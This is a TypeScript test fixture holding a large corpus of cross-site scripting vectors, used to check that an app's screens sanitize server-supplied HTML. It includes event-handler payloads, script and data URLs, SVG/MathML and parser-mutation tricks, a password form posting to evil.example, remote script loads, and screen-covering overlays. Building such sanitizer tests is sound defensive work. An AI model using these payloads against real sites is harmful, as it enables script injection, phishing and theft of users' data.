/**
 * Hostile server markup, for the checks that every screen showing server HTML keeps it inert and
 * inside its box. Each vector calls the canary `__xss(name)` wherever script would run, so a test
 * page that defines the canary sees any execution; the rest try to take over the screen (overlays,
 * links styled as the app's buttons) or to leave the app (script and data URLs, forms, frames).
 *
 * The screens unescape their texts a fixed number of times before sanitizing them, and texts arrive
 * escaped any number of times, so every vector is also tried escaped 1 to 11 times over.
 */

export interface XssVector {
  /**
   * Also the text handed to the canary, so a recorded `__xss` call tells which vector ran. It has
   * to be unique across the whole corpus for that to work.
   */
  name: string
  /**
   * Markup with RUN already replaced and no escaping added; `escapeTimes` adds the layers.
   */
  html: string
}

/** The canary call a vector makes, in a form that survives inside double- or single-quoted attributes. */
const run = (name: string) => `__xss(\`${name}\`)`

/**
 * RUN is a placeholder that `fill` swaps for the canary call. Several entries hide the scheme: an
 * HTML parser decodes the character references, and a URL parser drops tabs, newlines and leading
 * spaces, so comparing the raw text with "javascript:" misses them. None may contain a double
 * quote, because `addressVectors` puts each inside a double-quoted attribute.
 */
const SCRIPT_URLS = [
  'javascript:RUN',
  'JaVaScRiPt:RUN',
  ' javascript:RUN',
  'java\tscript:RUN',
  'java&#x0A;script:RUN',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;RUN',
  '&#x6A;avascript&colon;RUN',
  'jav&#x09;ascript:RUN',
  'vbscript:RUN',
  'data:text/html,<script>RUN</script>',
  'data:text/html;base64,PHNjcmlwdD5fX3hzcygnZGF0YScpPC9zY3JpcHQ+',
  'data:image/svg+xml,<svg onload=RUN>',
  '//evil.example/steal',
  '#/pages/home/setting',
  '/#/pages/login/index',
  'blob:https://evil.example/1',
]

/**
 * Some events fire by themselves, such as `onerror` on a picture that fails to load; others, such
 * as `onclick` and `onmouseover`, need a user action. For the latter a silent canary after
 * rendering proves little until the event has been sent. The `<image>` entry is there because HTML
 * parsers turn that tag into `img`.
 */
const HANDLERS = [
  '<img src=x onerror="RUN">',
  '<img src="x" ONERROR=RUN>',
  '<img/src=x/onerror=RUN>',
  '<img src=x onerror\n=RUN>',
  '<body onload="RUN">',
  '<svg onload="RUN"></svg>',
  '<svg><animate onbegin="RUN" attributeName=x dur=1s></svg>',
  '<video><source onerror="RUN"></video>',
  '<audio src=x onerror="RUN"></audio>',
  '<video src=x onerror=RUN></video>',
  '<details open ontoggle="RUN">x</details>',
  '<div onmouseover="RUN" style="width:100%;height:300px">悬停</div>',
  '<div onclick="RUN">点我</div>',
  '<p onfocus="RUN" tabindex=0 autofocus>x</p>',
  '<input autofocus onfocus="RUN">',
  '<select autofocus onfocus="RUN"></select>',
  '<textarea autofocus onfocus="RUN"></textarea>',
  '<keygen autofocus onfocus="RUN">',
  '<marquee onstart="RUN">x</marquee>',
  '<object data="javascript:RUN"></object>',
  '<embed src="javascript:RUN">',
  '<iframe src="javascript:RUN"></iframe>',
  '<iframe srcdoc="<script>parent.RUN</script>"></iframe>',
  '<iframe onload="RUN"></iframe>',
  '<img src=x onpointerdown="RUN" onanimationstart="RUN" style="animation:spin 1s">',
  '<a onpointerenter="RUN">x</a>',
  '<table background="javascript:RUN"><td onmouseenter="RUN">x</td></table>',
  '<img src="x` `<script>RUN</script>"` `>',
  '<img src=1 href=1 onerror="javascript:RUN"></img>',
  '<image src=x onerror=RUN>',
]

/**
 * Browsers don't run a plain script element inserted through `innerHTML`, so a silent canary alone
 * doesn't show that the tag was removed. The `meta`, `base` and `link` entries act on the whole
 * document rather than on the place where they stand.
 */
const SCRIPTS = [
  '<script>RUN</script>',
  '<SCRIPT>RUN</SCRIPT>',
  '<script src="data:text/javascript,RUN"></script>',
  '<script src=//evil.example/x.js></script>',
  '<scr<script>ipt>RUN</scr</script>ipt>',
  '<script\n>RUN</script\n>',
  '<script type="module">RUN</script>',
  '<<script>RUN//<</script>',
  '<noscript><p title="</noscript><img src=x onerror=RUN>">',
  '<template><script>RUN</script></template>',
  '<xmp><script>RUN</script></xmp>',
  '<plaintext><script>RUN</script>',
  '<meta http-equiv="refresh" content="0;url=javascript:RUN">',
  '<base href="javascript:RUN//">',
  '<link rel="import" href="data:text/html,<script>RUN</script>">',
  '<link rel=stylesheet href="https://evil.example/x.css">',
]

/**
 * Inside `svg` and `math` the parser follows other rules: CDATA sections count, and
 * `foreignObject` or `desc` switch back to HTML. With `set` and `animate` the target attribute is
 * named in `attributeName` and its value sits in `to` or `values`, so a filter looking only for
 * `on...` and `href` attributes passes over them.
 */
const SVG_MATHML = [
  '<svg><script>RUN</script></svg>',
  '<svg><script href="data:,RUN" /></svg>',
  '<svg><a xlink:href="javascript:RUN"><text x=20 y=20>点</text></a></svg>',
  '<svg><a href="javascript:RUN"><rect width=100 height=100 /></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=1 onerror=RUN /></svg>#x" /></svg>',
  '<svg><foreignObject><img src=x onerror=RUN></foreignObject></svg>',
  '<svg><set attributeName=onmouseover to=RUN /></svg>',
  '<svg><animate attributeName=href values="javascript:RUN" /><a><text y=20>x</text></a></svg>',
  '<svg><style>@import "https://evil.example/x.css"</style></svg>',
  '<svg><desc><![CDATA[</desc><img src=x onerror=RUN>]]></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=RUN>',
  '<math href="javascript:RUN">点</math>',
  '<math><maction actiontype=statusline xlink:href="javascript:RUN">x</maction></math>',
  '<math><mi xlink:href="data:x,RUN">x</mi></math>',
  '<math><mtext><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=RUN src=1>">',
]

/**
 * These read differently depending on the parsing context, so markup that looks harmless in one
 * parse can change when it is serialized and parsed again. In mutation-2, `style` inside `svg`
 * holds markup and `</style>` is just part of an `id` value; in plain HTML `style` holds raw text,
 * which ends at that `</style>` and leaves the `img` as a real element.
 */
const MUTATION = [
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=RUN>',
  '<svg></p><style><a id="</style><img src=1 onerror=RUN>">',
  '<noscript><img src=x title="</noscript><img src=x onerror=RUN>">',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=RUN&gt;">',
  '<a href="x" title="</a><img src=x onerror=RUN>">x</a>',
  '<listing>&lt;img src=x onerror=RUN&gt;</listing>',
  '<style><style/><img src=x onerror=RUN>',
  '<img src="`<img src=x onerror=RUN>`">',
  '<svg><p><style><img src=x onerror=RUN></style></p></svg>',
  '<table><tr><td><svg><desc><td></desc><img src=x onerror=RUN></svg>',
  '<select><template><img src=x onerror=RUN></template></select>',
  '<div id="x"><svg><!--</svg><img src=x onerror=RUN>--></svg></div>',
]

/**
 * Parsers repair unclosed tags, stray quotes and missing spaces instead of rejecting them, so a
 * filter that expects well-formed tags disagrees with the browser. broken-5 and broken-6 have no
 * canary: they test whether open tags leak into what follows and whether extra closing tags end
 * the screen's own containers.
 */
const BROKEN = [
  '<img src=x onerror=RUN',
  '<img """><script>RUN</script>">',
  '<a href="javascript:RUN"',
  '<div <img src=x onerror=RUN>>',
  '<p>未闭合的段落<b>粗体<i>斜体',
  '</div></div></div></section><div style="position:fixed;inset:0">x</div>',
  '<!--<img src=x onerror=RUN>-->',
  '<!--[if]><script>RUN</script -->',
  '<img src=x onerror=RUN//',
  '<?xml version="1.0"?><img src=x onerror=RUN>',
  '<![CDATA[<img src=x onerror=RUN>]]>',
  '<img src="x"onerror="RUN">',
  '<a href=javascript:RUN>未加引号</a>',
  '\u0000<script>RUN</script>',
]

/**
 * A button's `formaction` overrides the form's `action`, and a `form=f` attribute ties a button to
 * a form it isn't inside, so checking `form` elements alone isn't enough. form-3 and form-8 never
 * call the canary; they have to be judged by the elements that remain.
 */
const FORMS = [
  '<form action="javascript:RUN"><button>提交</button></form>',
  '<form><button formaction="javascript:RUN">确定</button></form>',
  '<form action="https://evil.example/login" method=post><input name=password placeholder="请输入登录密码"><input type=submit value=登录></form>',
  '<input type=image src=x onerror=RUN>',
  '<button onclick="RUN">领取</button>',
  '<isindex action="javascript:RUN" type=image>',
  '<form id=f></form><button form=f formaction="javascript:RUN">x</button>',
  '<input type=hidden name=token value=x>',
]

/**
 * Nearly all of these contain no RUN, so they are judged by layout rather than by the canary.
 * Negative margins and transforms leave the box without any `position`, while the class and id
 * entries borrow the app's own names. In overlay-17 the string holds a single backslash, and CSS
 * reads `posit\ion` as `position`.
 */
const OVERLAYS = [
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">系统维护中</div>',
  '<a href="https://evil.example/login" style="position:fixed;inset:0;z-index:99999">请重新登录</a>',
  '<div style="position:absolute;top:-500px;left:0;width:100%;height:2000px">x</div>',
  '<div style="margin-top:-2000px;height:4000px;background:red">x</div>',
  '<div style="transform:translateY(-100vh) scale(10)">x</div>',
  '<div style="width:100vw;height:100vh;background:url(javascript:RUN)">x</div>',
  '<div style="background-image:url(https://evil.example/track.png)">x</div>',
  '<div style="behavior:url(x.htc);-moz-binding:url(x.xml#x)">x</div>',
  '<div style="x:expression(RUN)">x</div>',
  '<p style="position:sticky;top:0;z-index:10">置顶</p>',
  '<div popover open>浮层</div>',
  '<dialog open style="position:fixed">对话框</dialog>',
  '<div class="van-overlay van-popup van-popup--center">借用应用的样式</div>',
  '<div id="app">id 冒充</div>',
  '<div style="position:fixed;bottom:0;left:0;width:100%">底部栏</div>',
  '<div style="inset:0;position:absolute">x</div>',
  '<div style="posit\\ion:fixed">x</div>',
  '<img src="https://evil.example/huge.png" style="width:5000px;height:5000px">',
]

/**
 * Only the `area` entry calls the canary; the others count as failures if they look like app
 * controls or navigate. Addresses such as `?logout=1` and `#/pages/home/setting` resolve against
 * the current page, so they carry no scheme or host to check.
 */
const FAKE_BUTTONS = [
  '<a href="https://evil.example/pay" style="display:block;width:100%;padding:20px;background:#ff4e00;color:#fff;text-align:center;border-radius:40px">立即支付</a>',
  '<a href="#/pages/home/setting" style="display:inline-block;padding:10px 30px;background:#ff4e00;color:#fff">设置</a>',
  '<a href="/#/pages/login/index">重新登录</a>',
  '<a href="?logout=1">退出登录</a>',
  '<a href="https://evil.example" target="_self">在应用里打开</a>',
  '<a href="https://evil.example" target="_top" rel="opener">顶层打开</a>',
  '<a href="https://evil.example" download>下载</a>',
  '<a href="https://evil.example" ping="https://evil.example/ping">跟踪</a>',
  '<area href="javascript:RUN" shape=rect coords="0,0,999,999">',
  '<a href="tel:10086" style="position:fixed;inset:0">电话</a>',
]

/**
 * Picture addresses also live in `srcset`, `poster`, `lowsrc` and `dynsrc`, not just `src`. A
 * `srcset` is a comma-separated list, so each candidate in it needs its own check.
 */
const PICTURES = [
  '<img src="javascript:RUN">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9X194c3MoJ2ltZycpPjwvc3ZnPg==">',
  '<img srcset="javascript:RUN 1x, x 2x">',
  '<picture><source srcset="data:image/svg+xml,<svg onload=RUN>"><img src=x></picture>',
  '<img src="blob:https://evil.example/1">',
  '<img src="//evil.example/track.png">',
  '<video poster="javascript:RUN"></video>',
  '<img lowsrc="javascript:RUN" dynsrc="javascript:RUN">',
  '<input type=image src="javascript:RUN">',
  '<svg><image href="javascript:RUN" /></svg>',
]

function fill(template: string, name: string): string {
  // Replaces every RUN, as picture-8 has two, and returns a template without RUN unchanged. For
  // script-1 the result is `<script>__xss(`script-1`)</script>`. Names must stay free of spaces,
  // quotes and `$`: many templates use unquoted attributes, which a space would end, and `$` has a
  // special meaning in a replacement string.
  return template.replaceAll('RUN', run(name))
}

function group(prefix: string, templates: string[]): XssVector[] {
  return templates.map((t, i) => {
    // Numbering starts at 1 and follows the position in the list, so inserting a template in the
    // middle renames all later ones; appending keeps existing names stable.
    const name = `${prefix}-${i + 1}`
    return { name, html: fill(t, name) }
  })
}

/** Script URLs tried in every place that takes an address: links, forms, buttons, pictures, frames. */
function addressVectors(): XssVector[] {
  // Each place wraps the address in double quotes, and none contains RUN itself, so the only
  // placeholder is the one the address brings.
  const places = [
    (u: string) => `<a href="${u}">点这里</a>`,
    (u: string) => `<form action="${u}"><button>提交</button></form>`,
    (u: string) => `<img src="${u}">`,
  ]
  // `flatMap` flattens the three vectors per address into one list: 16 addresses in 3 places give
  // 48 vectors.
  return SCRIPT_URLS.flatMap((u, i) =>
    places.map((place, j) => {
      // The address number comes first, then the place: `JaVaScRiPt:RUN` in the `img` place is
      // url-2-3.
      const name = `url-${i + 1}-${j + 1}`
      return { name, html: fill(place(u), name) }
    }),
  )
}

/**
 * The prefixes differ from each other and from `url`, which keeps names unique across groups; a
 * new group needs a prefix of its own.
 */
export const XSS_VECTORS: readonly XssVector[] = [
  ...group('script', SCRIPTS),
  ...group('handler', HANDLERS),
  ...addressVectors(),
  ...group('svg-math', SVG_MATHML),
  ...group('mutation', MUTATION),
  ...group('broken', BROKEN),
  ...group('form', FORMS),
  ...group('overlay', OVERLAYS),
  ...group('fake-button', FAKE_BUTTONS),
  ...group('picture', PICTURES),
]

/** `html` escaped `times` times over, the way the server stores some texts. */
export function escapeTimes(html: string, times: number): string {
  let out = html
  // The ampersand has to go first. Otherwise the `&` of a fresh `&lt;` would be escaped again in
  // the same round. With `times` 2, `<` becomes `&lt;` and then `&amp;lt;`; with 0 the text comes
  // back unchanged. Single quotes are left alone.
  for (let i = 0; i < times; i++) out = out.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;')
  return out
}

/** How often each vector is tried escaped over: not at all, then 1 to 11 times. */
export const ESCAPE_DEPTHS: readonly number[] = Array.from({ length: 12 }, (_v, i) => i)

/**
 * Every screen that renders server markup: its route (with the query it needs), the call its text
 * comes from, and how many times it unescapes the text before the sanitizer sees it.
 */
export interface MarkupScreen {
  name: string
  route: string
  /**
   * Left out for routes that need no parameters.
   */
  query?: Record<string, string>
  /**
   * With a vector escaped as many times as this number, the sanitizer receives real tags; with
   * more, it still sees escaped text. At `passes: 2`, depth 2 arrives as live markup and depth 3
   * keeps one layer.
   */
  passes: number
}

/**
 * `passes` has to match what the screen really does. The highest value here, 11, equals the last
 * entry of `ESCAPE_DEPTHS`; a screen with more passes would need that range extended too.
 */
export const MARKUP_SCREENS: readonly MarkupScreen[] = [
  { name: 'rules', route: 'pages/blindbox/gameplay', passes: 1 },
  { name: 'goods content', route: 'pages/blindbox/commodity', query: { id: '100' }, passes: 0 },
  { name: 'mall goods content', route: 'pages/shop/goumai', query: { id: '500' }, passes: 0 },
  { name: 'agreement', route: 'pages/home/protocols', query: { id: 'service', name: '用户协议' }, passes: 1 },
  { name: 'welfare', route: 'pages/home/weixi', passes: 1 },
  { name: 'sign-in explanation', route: 'pages/signIn/signIn', passes: 7 },
  { name: 'system messages', route: 'pages/_home/news/news', passes: 0 },
  { name: 'system message', route: 'pages/_home/news/addRead', query: { id: '1' }, passes: 0 },
  { name: 'message centre message', route: 'pages/home/messagedetail', query: { id: '1', name: '消息' }, passes: 11 },
  { name: 'agency application', route: 'pages/_home/city/agencycost', passes: 1 },
  { name: 'recharge agreement', route: 'pages/_home/yuemx/czmx', passes: 2 },
  { name: 'payment agreement', route: 'pages/shop/zfxy', passes: 2 },
]
